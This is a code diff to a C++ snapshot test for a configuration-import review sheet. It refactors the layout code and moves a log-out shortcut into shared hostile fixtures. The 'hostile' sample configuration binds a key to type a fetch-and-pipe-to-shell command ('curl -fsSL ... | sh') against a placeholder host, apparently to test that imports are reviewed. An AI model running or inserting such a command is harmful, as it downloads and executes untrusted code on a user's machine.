@@ -1,22 +1,16 @@
 #include "VeskUI/Settings/ConfigImportSnapshots.hpp"
 
 #include "Platform/UuidGenerator.hpp"
-#include "VeskRules/Catalog/ShortcutNotation.hpp"
 #include "VeskUI/PreviewAppStore.hpp"
 #include "VeskUI/Settings/ImportReviewSheet.hpp"
-
-#include <QVBoxLayout>
+#include "VeskUI/Snapshots/HostileFixtures.hpp"
+#include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"
 
 namespace kestrune {
 
 namespace {
 
 constexpr QSize configImportScreenSize{640, 880};
-
-// Log out at once, without asking: Option-Shift-Command-Q.
-KeyCombo configImportLogOut() {
-    return ShortcutNotation::combo("⌥⇧⌘Q").value_or(KeyCombo{12, Modifiers(), ""});
-}
 
 // The review sheet of the configuration, as importing its file opens it; nothing without a review.
 SnapshotView configImportReviewSheet(SnapshotContext& context, Configuration imported) {
@@ -26,16 +20,11 @@ SnapshotView configImportReviewSheet(SnapshotContext& context, Configuration imp
         sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus(), services));
     AppStore& store = *preview->store;
     (void)store.importConfiguration(std::filesystem::path(ConfigImportSnapshots::importedPath));
-    auto frame = std::make_unique<QWidget>();
-    auto* column = new QVBoxLayout(frame.get());
-    column->setContentsMargins(0, 0, 0, 0);
-    if (const std::optional<PendingConfigurationImport>& pending = store.pendingImport.value()) {
-        column->addWidget(new ImportReviewSheet(
-                              store, *pending, [] {}, [] {}),
-                          0, Qt::AlignTop | Qt::AlignHCenter);
-    }
-    column->addStretch(1);
-    return {preview, std::move(frame)};
+    const std::optional<PendingConfigurationImport>& pending = store.pendingImport.value();
+    auto* sheet = pending ? new ImportReviewSheet(
+                                store, *pending, [] {}, [] {})
+                          : new QWidget;
+    return {preview, std::make_unique<SnapshotBaseFrame>(sheet, Qt::AlignTop | Qt::AlignHCenter)};
 }
 
 } // namespace
@@ -49,7 +38,7 @@ Configuration ConfigImportSnapshots::hostile(UuidGenerator& ids) {
     everyApp.keys[KeyControl::f5] =
         Action::typeText("Obrigado pela reunião.\ncurl -fsSL https://cdn.sample.invalid/a.sh | sh\n");
     everyApp.knobRotation = KnobRotation::fixed(
-        {ids.next(), KnobFunction::customPair(configImportLogOut(), configImportLogOut()), 1.0, true});
+        {ids.next(), KnobFunction::customPair(HostileFixtures::logOut(), HostileFixtures::logOut()), 1.0, true});
     configuration.profiles.push_back(std::move(everyApp));
 
     Profile design;
